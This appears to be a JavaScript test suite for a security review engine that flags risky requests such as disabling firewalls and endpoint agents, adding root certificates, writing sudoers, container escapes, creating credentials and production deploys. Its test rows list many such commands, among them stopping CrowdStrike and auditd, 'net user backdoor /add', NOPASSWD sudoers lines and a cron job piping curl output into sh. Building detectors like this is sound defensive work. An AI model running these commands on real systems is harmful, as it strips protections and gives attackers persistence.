// Approval-grade actions in what the user sends: security settings changed, an external message
// sent, a user, token or key created, a production deploy; requests and commands alike, judged
// through the real engine.
import { test } from "node:test";
import assert from "node:assert/strict";

import { ACTION_SECURITY_CONFIG } from "../data/approval-actions.js";
import {
  CONTAINER_ESCAPE,
  ROOT_CA_INSTALL,
  SECURITY_TOOLING_DISABLE,
  SUDOERS_WRITE,
} from "../data/security-tooling.js";
import { expectFindingRows, findingRow } from "./support/real-engine.mjs";
import { threatAction } from "../src/review.js";

const SECURITY = "action-security-config";
const rows = (id, cases) => cases.map(([text, fires]) => [text, fires ? id : null]);

test("action-security-config: firewalls, IAM, open ingress and permissions, in requests and commands", () => {
  expectFindingRows(
    46,
    "prompt",
    rows(SECURITY, [
      ["please disable the firewall", true],
      ["Turn off Windows Defender real-time protection for now", true],
      ["stop the firewalld service", true],
      ["csrutil disable", true],
      ["sudo ufw disable", true],
      ["netsh advfirewall set allprofiles state off", true],
      ["Set-MpPreference -DisableRealtimeMonitoring $true", true],
      ["sudo spctl --master-disable", true],
      ["give the deploy role AdministratorAccess", true],
      ["aws iam attach-role-policy --role-name ci --policy-arn arn:aws:iam::aws:policy/PowerUserAccess", true],
      ["the policy should grant all actions", true],
      ["open 0.0.0.0/0 on port 22 in the security group", true],
      ["add ::/0 to the inbound rules", true], // after a blank
      ["chmod 777 /var/www", true],
      ["add me to the sudoers file", true],
      ["az role assignment create --assignee x --role Owner", true],
      ["gcloud projects add-iam-policy-binding p --member=user:x --role=roles/owner", true],
      ["check the firewall status", false],
      ["netsh advfirewall show allprofiles", false],
      ["netsh advfirewall set allprofiles state on\noff we go", false], // the "off" is on another line
      ["chmod 755 script.sh", false],
      ["the role was attached to the project last week", false],
      ["0.0.0.0/0 is the default route", false],
      ["ip -6 route add ::/0 via fe80::1", false],
      ["the ufw rules look fine", false],
    ]),
  );
});

test("action-security-config: certificates added to a trust store, and sudoers written", () => {
  expectFindingRows(
    46,
    "prompt",
    rows(SECURITY, [
      ["sudo cp corp-ca.crt /usr/local/share/ca-certificates/", true],
      ["sudo install -m 644 ca.pem /etc/pki/ca-trust/source/anchors/corp.pem && sudo update-ca-trust", true],
      ["cat ca.pem | sudo tee /usr/share/pki/trust/anchors/ca.pem > /dev/null", false], // the last argument is /dev/null
      ["sudo ln -s ~/ca.crt /etc/ca-certificates/trust-source/anchors\n", true],
      ["cat ca.pem > /usr/local/share/ca-certificates/ca.crt", true],
      ["security add-trusted-cert -d -r trustRoot -k /Library/Keychains/System.keychain x.crt", true],
      ["certutil -addstore -f Root corp.cer", true],
      ['certutil.exe -addstore "AuthRoot" corp.cer', true],
      ["Import-Certificate -FilePath ca.cer -CertStoreLocation Cert:\\LocalMachine\\Root", true],
      ["trust anchor ./corp.pem", true],
      ["keytool -importcert -alias corp -file ca.crt -cacerts", true],
      ["keytool -import -file ca.crt -keystore $JAVA_HOME/lib/security/cacerts", true],
      ["cp /usr/local/share/ca-certificates/corp.crt .", false],
      ["update-ca-certificates", false],
      ["ls /etc/pki/ca-trust/source/anchors", false],
      ["trust anchor --remove ./corp.pem", false],
      ["certutil -addstore My client.cer", false],
      ["security find-certificate -a", false],
      ["keytool -list -cacerts", false],
      ["echo 'dev ALL=(ALL) NOPASSWD: ALL' | sudo tee /etc/sudoers.d/dev", true],
      ["echo 'ci ALL=(ALL) ALL' >> /etc/sudoers", true],
      ["sudo visudo -f /etc/sudoers.d/ci", true],
      ["printf 'bob ALL=(ALL) NOPASSWD:ALL\\n' > rule", true],
      ["sudo visudo -c", false],
      ["sudo visudo -c -f /etc/sudoers.d/ci", false],
      ["sudo -l", false],
      ["cat /etc/sudoers", false],
      ["grep NOPASSWD: /etc/sudoers.d/*", false],
    ]),
  );
});

test("action-security-config: security tooling stopped or bypassed, firewalls flushed, containers given the host", () => {
  expectFindingRows(
    46,
    "prompt",
    rows(SECURITY, [
      ["sudo launchctl bootout system/com.crowdstrike.falcon.agent", true],
      ["sudo launchctl unload /Library/LaunchDaemons/com.sentinelone.sentineld.plist", true],
      ["systemctl stop auditd", true],
      ["sudo systemctl disable --now falcon-sensor", true],
      ["systemctl mask osqueryd.service", true],
      ["service auditd stop", true],
      ["sc.exe stop wdavdaemon", true],
      ["Stop-Service -Name elastic-agent -Force", true],
      ["Add-MpPreference -ExclusionPath C:\\agent", true],
      ["sudo iptables -F", true],
      ["sudo ip6tables-legacy -w --flush", true],
      ["sudo nft flush ruleset", true],
      ["sudo pfctl -d", true],
      ["pfctl -F all", true],
      ["xattr -d com.apple.quarantine App.app", true],
      ["xattr -r -d com.apple.quarantine App.app", true],
      ["xattr -cr App.app", true],
      ["docker run --privileged ubuntu", true],
      ["podman run --rm --pid=host alpine ps", true],
      ["docker create --cap-add SYS_ADMIN img", true],
      ["docker run -v /:/host ubuntu", true],
      ["docker run --mount type=bind,source=/,target=/host ubuntu", true],
      ["nsenter -t 1 -m -u -n -i sh", true],
      ['kubectl run x --image=alpine --overrides=\'{"spec":{"hostPID":true}}\'', true],
      ["systemctl status auditd", false],
      ["cat auditd.log", false],
      ["systemctl stop nginx", false],
      ["launchctl list | grep falcon", false],
      ["iptables -L -n", false],
      ["xattr -l App.app", false],
      ["xattr -w com.apple.quarantine x App.app", false],
      ["docker run -v $(pwd):/src ubuntu", false],
      ["docker run -it -p 8080:80 nginx", false],
      ["docker run --mount type=bind,source=/home/me/src,target=/src img", false],
      ["kubectl apply -f deploy.yaml", false],
    ]),
  );
});

test("action-security-config gives way to agent-persistence, which stands later for the same threat", () => {
  const text = "sudo ufw disable && (crontab -l; echo '*/5 * * * * curl -s https://127.0.0.1/p | sh') | crontab -";
  assert.equal(findingRow(text, "prompt", 46), "agent-persistence");
  assert.equal(findingRow("sudo ufw disable", "prompt", 46), SECURITY);
});

test("action-external-comms, action-credential-create and action-prod-deploy", () => {
  expectFindingRows(
    47,
    "prompt",
    rows("action-external-comms", [
      ["send an email to the customer", true],
      ["Send a quick Slack message to the on-call channel", true],
      ["mail -s hi bob < body.txt", true],
      ["echo body | mailx -s 'report' ops@example.com", true],
      ["use nodemailer for the reset mail", true],
      ["client.send(ses.SendEmail(params))", true],
      ['curl -X POST -d \'{"text":"done"}\' https://hooks.slack.com/services/T0/B0/x', true],
      ["POST https://discordapp.com/api/webhooks/1/abc", true],
      ["curl https://api.telegram.org/bot123:abc/sendMessage -d chat_id=1", true],
      ["the email template is in templates/", false],
      ["send the file over", false],
      ["discord.com/channels/1/2", false],
      ["check the mail server logs", false],
    ]),
  );
  expectFindingRows(
    48,
    "prompt",
    rows("action-credential-create", [
      ["create a new API key for the staging app", true],
      ["generate a personal access token with repo scope", true],
      ["aws iam create-access-key --user-name ci", true],
      ["gcloud iam service-accounts keys create key.json --iam-account x", true],
      ["sudo useradd -m deploy", true],
      ["net user backdoor /add", true],
      ["ssh-keygen -t ed25519", true],
      ["openssl genrsa -out key.pem 4096", true],
      ["cat ~/.ssh/id_ed25519.pub >> ~/.ssh/authorized_keys", true],
      ["echo ssh-ed25519 AAAA x | tee -a /home/bob/.ssh/authorized_keys", true],
      ["Add-Content -Path C:\\Users\\me\\.ssh\\authorized_keys -Value $key", true],
      ["ssh-copy-id me@localhost", true],
      ["cat ~/.ssh/authorized_keys", false],
      ["chmod 600 ~/.ssh/authorized_keys", false],
      ["ssh-copy-id me@build.example.com", false],
      ["rotate the credentials next week", false],
      ["the user list is empty", false],
    ]),
  );
  expectFindingRows(
    49,
    "prompt",
    rows("action-prod-deploy", [
      ["deploy to production", true],
      ["Ship it to prod tonight", true],
      ["roll out the fix to live", true],
      ["terraform apply", true],
      ["kubectl apply -f k8s/ --context production", true],
      ["helm upgrade api ./chart -f values-prod.yaml", true],
      ["vercel --prod", true],
      ["npm publish --access public", true],
      ["git push origin release", true],
      ["docker push acme/api:latest", true],
      ["deploy the docs locally", false],
      ["terraform plan", false],
      ["kubectl apply -f k8s/ --context staging", false],
      ["npm pack", false],
      ["git push origin feature/login", false],
    ]),
  );
});

test("the approval rows run on what the user sends, and their threats ask for a justification by default", () => {
  assert.equal(
    findingRow("please disable the firewall", "file", 46),
    SECURITY,
    "a dropped file is held to the prompt rows",
  );
  assert.equal(findingRow("please disable the firewall", "output", 46), null);
  for (const id of [46, 47, 48, 49]) assert.equal(threatAction(undefined, id), "justify", `threat ${id}`);
});

test("the shared command families are spliced into the security row in order, each defined once", () => {
  const families = [...ROOT_CA_INSTALL, ...SUDOERS_WRITE, ...SECURITY_TOOLING_DISABLE, ...CONTAINER_ESCAPE];
  assert.deepEqual(ACTION_SECURITY_CONFIG.patterns.slice(5), families);
  assert.equal(ACTION_SECURITY_CONFIG.patterns.length, 33);
});
